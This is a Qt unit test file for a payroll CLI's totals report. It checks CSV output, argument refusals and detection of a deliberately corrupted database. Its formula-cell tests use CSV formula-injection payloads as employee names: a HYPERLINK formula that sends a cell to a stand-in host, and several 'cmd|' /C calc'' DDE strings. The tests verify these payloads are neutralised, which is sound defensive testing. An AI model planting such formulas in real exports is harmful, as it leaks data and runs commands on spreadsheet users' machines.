// varneth-cli totals: the totals report of a range as CSV on standard output,
// the same bytes the report window saves; status 2 and one line on standard
// error for bad arguments and for a file that is missing or not a database,
// status 1 for a damaged file.

#include "data/connection.h"
#include "data/records.h"
#include "reports/totalscsv.h"
#include "support/files.h"
#include "support/testdb.h"

#include <QBuffer>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

namespace {

// The status of -1 stands for a program that did not end by itself, so a crash can match neither
// the 0 of a printed report nor the 1 and 2 of the refusals.
struct Run {
    int status = -1;
    QByteArray out;
    QByteArray err;
};

// Runs varneth-cli with the word totals put before the arguments and waits for it up to a minute.
// The exit code has a meaning only after a normal exit, so a crash is turned into -1. Both output
// channels are read once the program has ended and are kept apart, because the tests compare them
// separately.
Run cli(const QStringList &args)
{
    QProcess p;
    p.start(QStringLiteral(VARNETH_CLI), QStringList{QStringLiteral("totals")} + args);
    p.waitForFinished(60000);
    return {p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1, p.readAllStandardOutput(),
            p.readAllStandardError()};
}

} // namespace

// QTest can carry a CsvCell in a data column, and QFETCH can read it back, only when the type is
// known to Qt's meta-type system.
Q_DECLARE_METATYPE(reports::CsvCell)

class TstTotalsCli : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void initTestCase();
    void printsTheReportAsCsv();
    void refusals_data();
    void refusals();
    void csvFields_data();
    void csvFields();
    void formulaCells_data();
    void formulaCells();

private:
    QTemporaryDir m_dir;
    QString m_db;
};

void TstTotalsCli::initTestCase()
{
    // The folder name has Arabic letters and a space, so a path below it must come through the
    // command line undamaged.
    m_db = testdb::install(m_dir.filePath(QStringLiteral("بيانات الجهة")));
    db::Connection c(QStringLiteral("fixture"));
    c.open(m_db);
    // The numbers are entered as 2, 1, 3 while the expected report lists 1, 2, 3: the order of the
    // lines has to come from the report and not from the order of entry.
    const QVariantList numbers{QStringLiteral("00002"), QStringLiteral("00001"), QStringLiteral("00003")};
    // The comma in each of these names makes the CSV writer quote the name field.
    for (const QVariant &n : numbers)
        db::insertEmployee(c, {n, QString(QStringLiteral("Name, ") + n.toString()), "1", "1", "14", "11", 900, "0", "00"});
    // Three equal months are stored, but the report is asked for February and March. Deductions
    // are then 2 x 400.25 = 800.5; a January let in by mistake would show as 1200.75.
    for (const char *m : {"01", "02", "03"})
        for (const QVariant &n : numbers)
            db::insertMonth(c, {n, QString::fromLatin1(m), "2008", "0", 1000, 400.25, 10, 0, 0, 416.66, 33.3, 1000});
    // This item is added to the two basic salaries of employee 1: 1000 + 1000 + 250 = 2250, where
    // employees 2 and 3 stay at 2000.
    db::insertItem(c, db::TypeKind::Revenue, db::monthKey("1", "2", "2008"), "03", "250.00");
    // February on record, March's item without a monthly record: not added.
    db::insertEmployee(c, {"00004", "Four", "1", "1", "14", "11", 900, "0", "00"});
    db::insertMonth(c, {"00004", "02", "2008", "0", 1000, 400.25, 10, 0, 0, 416.66, 33.3, 1000});
    // The revenue of employee 4 therefore stays at 1000, from February alone; 1500 in the report
    // would mean that this item was counted.
    db::insertItem(c, db::TypeKind::Revenue, db::monthKey("4", "3", "2008"), "03", "500.00");
    // The fixture's connection is closed before varneth-cli, a separate process, opens the same
    // database.
    c.close();
}

void TstTotalsCli::printsTheReportAsCsv()
{
    // The months go in as single digits while the writer below gets 02 and 03; equal bytes show
    // that the program takes both spellings for the same month.
    const Run r = cli({m_db, QStringLiteral("2"), QStringLiteral("3"), QStringLiteral("2008")});
    QCOMPARE(r.status, 0);
    QVERIFY(r.err.isEmpty());

    db::Connection c(QStringLiteral("expected"));
    c.open(m_db);
    QBuffer expected;
    expected.open(QIODevice::WriteOnly);
    QVERIFY(reports::writeTotalsCsv(expected, c, "02", "03", "2008", i18n::Lang::English));
    c.close();
    // The first comparison ties the program to the shared writer, the second ties both to fixed
    // bytes. Without the second, a change in the writer would alter both sides alike and pass
    // unnoticed.
    QCOMPARE(r.out, expected.data());
    QCOMPARE(r.out,
             QByteArray("\xEF\xBB\xBFS,Employee number,Name,Total Revenues,Total Deductions,Actual Paid,Tax\r\n"
                        "1,00001,\"Name, 00001\",2250,800.5,20,66.6\r\n"
                        "2,00002,\"Name, 00002\",2000,800.5,20,66.6\r\n"
                        "3,00003,\"Name, 00003\",2000,800.5,20,66.6\r\n"
                        "4,00004,Four,1000,400.25,10,33.3\r\n"));
}

// The rows with status 2 fail on the arguments or on what the path leads to; those with status 1
// name a database that cannot be used. The damaged file is built only when the tests run on files,
// since it needs pages to overwrite.
void TstTotalsCli::refusals_data()
{
    QTest::addColumn<QStringList>("args");
    QTest::addColumn<int>("status");
    // The name ends like a database and the content is plain text, so the refusal has to come from
    // reading the file and not from its extension.
    const QString text = m_dir.filePath(QStringLiteral("notes.mdb"));
    QFile f(text);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.write("not a database\n");
    f.close();
    // The monthly records' page says it holds fewer rows than it does: read
    // without a check, the employees of the rows it no longer counts go
    // missing from the report.
    QTest::newRow("month 13") << QStringList{m_db, "1", "13", "2008"} << 2;
    QTest::newRow("month 0") << QStringList{m_db, "0", "3", "2008"} << 2;
    QTest::newRow("year of two digits") << QStringList{m_db, "1", "3", "08"} << 2;
    QTest::newRow("year 2004") << QStringList{m_db, "1", "3", "2004"} << 2;
    QTest::newRow("argument missing") << QStringList{m_db, "1", "3"} << 2;
    QTest::newRow("missing file") << QStringList{m_dir.filePath(QStringLiteral("none.mdb")), "1", "3", "2008"} << 2;
    QTest::newRow("text file") << QStringList{text, "1", "3", "2008"} << 2;
    if (testdb::onServer()) {
        // A server that is not there, a database that is not on it.
        QTest::newRow("no server") << QStringList{"postgresql:///payroll?host=" + m_dir.filePath("none"), "1", "3", "2008"}
                                   << 1;
        // The replacement relies on the fixture's database being called t1 in the connection
        // string; under another name the string would stay as it is and the row would test a
        // working database.
        QTest::newRow("no such database") << QStringList{QString(m_db).replace("/t1?", "/absent?"), "1", "3", "2008"} << 1;
        return;
    }
    // The damage is done to a copy, because the other rows and tests go on using the database at
    // m_db.
    const QString damaged = m_dir.filePath(QStringLiteral("damaged.mdb"));
    QVERIFY(QFile::copy(m_db, damaged));
    db::Connection c(QStringLiteral("pages"));
    c.open(damaged);
    // SQLite numbers pages from 1, so with pages of 4096 bytes root page 5, for example, starts at
    // 4 x 4096 = 16384.
    const int page = int(c.query(QStringLiteral("SELECT rootpage FROM sqlite_master WHERE name = 'emp_sal'")).number(0));
    c.close();
    // Bytes 3 and 4 of a b-tree page header hold its number of cells, high byte first. The fixture
    // stores 3 x 3 + 1 = 10 monthly records and the page now claims 6. The length 2 is given
    // because the first byte is zero and would otherwise end the string.
    QVERIFY(testfiles::overwrite(damaged, qint64(page - 1) * 4096 + 3, QByteArray("\x00\x06", 2)));
    // Checked first, as compute does: no report with employees missing.
    QTest::newRow("damaged file") << QStringList{damaged, "1", "3", "2008"} << 1;
}

void TstTotalsCli::refusals()
{
    QFETCH(QStringList, args);
    QFETCH(int, status);
    const Run r = cli(args);
    QCOMPARE(r.status, status);
    // A refused run must leave standard output empty, so that a caller who redirects it to a file
    // does not get half a report.
    QVERIFY(r.out.isEmpty());
    QCOMPARE(r.err.count('\n'), 1);
    // A server that cannot be used is named.
    if (status == 1 && args.value(0).startsWith("postgresql:"))
        QVERIFY2(QString::fromUtf8(r.err).contains(args.value(0).section(QLatin1Char('?'), 0, 0)), r.err.constData());
}

void TstTotalsCli::csvFields_data()
{
    using reports::CsvCell;
    QTest::addColumn<QString>("text");
    QTest::addColumn<CsvCell>("cell");
    QTest::addColumn<QString>("field");
    QTest::newRow("plain") << "Ali" << CsvCell::Text << "Ali";
    QTest::newRow("comma") << "a,b" << CsvCell::Text << "\"a,b\"";
    // The field as a whole is put in quotes and each quote inside it is doubled, which is why
    // three quotes stand together at its end.
    QTest::newRow("quote") << "say \"hi\"" << CsvCell::Text << "\"say \"\"hi\"\"\"";
    QTest::newRow("line break") << "a\nb" << CsvCell::Text << "\"a\nb\"";
    QTest::newRow("blank at the end") << "Ali " << CsvCell::Text << "\"Ali \"";
    // A figure is told from a formula by its cell.
    QTest::newRow("negative figure") << "-12.5" << CsvCell::Figure << "-12.5";
    // The same characters as in the row above get an apostrophe here, since a text that starts
    // with a minus could be read as a formula.
    QTest::newRow("negative figure as text") << "-12.5" << CsvCell::Text << "'-12.5";
    // Being in a figure cell is not enough: the text must also be a number, and -1+2 is not, so it
    // is treated like text.
    QTest::newRow("formula in a figure cell") << "-1+2" << CsvCell::Figure << "'-1+2";
}

void TstTotalsCli::csvFields()
{
    QFETCH(QString, text);
    QFETCH(reports::CsvCell, cell);
    QTEST(reports::csvField(text, cell), "field");
}

void TstTotalsCli::formulaCells_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<double>("tax");
    QTest::addColumn<QByteArray>("nameCell");
    QTest::addColumn<QByteArray>("taxCell");
    // The apostrophe goes in front of the name first and the quoting follows, so it ends up inside
    // the quotes. This name needs quoting for its comma and its own quotes.
    QTest::newRow("=") << QStringLiteral("=HYPERLINK(\"http://x/?\"&B2,\"Click\")") << 33.3
                       << QByteArray("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"Click\"\")\"") << QByteArray("33.3");
    QTest::newRow("+") << QStringLiteral("+cmd|' /C calc'!A0") << 33.3 << QByteArray("'+cmd|' /C calc'!A0")
                       << QByteArray("33.3");
    QTest::newRow("-") << QStringLiteral("-2+3+cmd|' /C calc'!A0") << 33.3 << QByteArray("'-2+3+cmd|' /C calc'!A0")
                       << QByteArray("33.3");
    QTest::newRow("@") << QStringLiteral("@SUM(1+9)*cmd|' /C calc'!A0") << 33.3
                       << QByteArray("'@SUM(1+9)*cmd|' /C calc'!A0") << QByteArray("33.3");
    QTest::newRow("tab") << QStringLiteral("\t=1+1") << 33.3 << QByteArray("'\t=1+1") << QByteArray("33.3");
    // Unlike the tab above, a carriage return also makes the field quoted, because it is a line
    // break to a CSV reader.
    QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << 33.3 << QByteArray("\"'\r=1+1\"")
                                     << QByteArray("33.3");
    QTest::newRow("harmless name") << QStringLiteral("Ali Hassan") << 33.3 << QByteArray("Ali Hassan")
                                   << QByteArray("33.3");
    QTest::newRow("Arabic name") << QString::fromUtf8("منى فتحى") << 33.3 << QByteArray("منى فتحى")
                                 << QByteArray("33.3");
    QTest::newRow("negative tax stays a figure") << QStringLiteral("Refund") << -12.5 << QByteArray("Refund")
                                                 << QByteArray("-12.5");
}

// A name that a spreadsheet would run as a formula is written as text, with
// a leading apostrophe; the figures stay figures. Through the writer and
// through varneth-cli, on a file of its own.
void TstTotalsCli::formulaCells()
{
    QFETCH(QString, name);
    QFETCH(double, tax);
    QFETCH(QByteArray, nameCell);
    QFETCH(QByteArray, taxCell);
    // Each row gets a database of its own, since each enters an employee 00001 with another name.
    QTemporaryDir dir;
    const QString file = testdb::install(dir.path());
    QBuffer written;
    written.open(QIODevice::WriteOnly);
    {
        // The inner block ends the connection's life before varneth-cli is started on the same
        // file.
        db::Connection c(QStringLiteral("formula"));
        c.open(file);
        db::insertEmployee(c, {"00001", name, "1", "1", "14", "11", 900, "0", "00"});
        db::insertMonth(c, {"00001", "01", "2008", "0", 1000, 400.25, 10, 0, 0, 416.66, tax, 1000});
        QVERIFY(reports::writeTotalsCsv(written, c, "01", "01", "2008", i18n::Lang::English));
    }
    const Run r = cli({file, QStringLiteral("1"), QStringLiteral("1"), QStringLiteral("2008")});
    QCOMPARE(r.status, 0);

    // One employee with one month and no revenue items gives a single line, with the basic salary
    // of 1000 as revenue.
    const QByteArray line = "1,00001," + nameCell + ",1000,400.25,10," + taxCell + "\r\n";
    // Cutting after the first CRLF drops the byte order mark and the header. What is left must
    // equal the one line exactly, so a further line would fail too.
    for (const QByteArray &csv : {written.data(), r.out})
        QCOMPARE(csv.mid(csv.indexOf("\r\n") + 2), line);
}

QTEST_MAIN(TstTotalsCli)
#include "tst_totals_cli.moc"
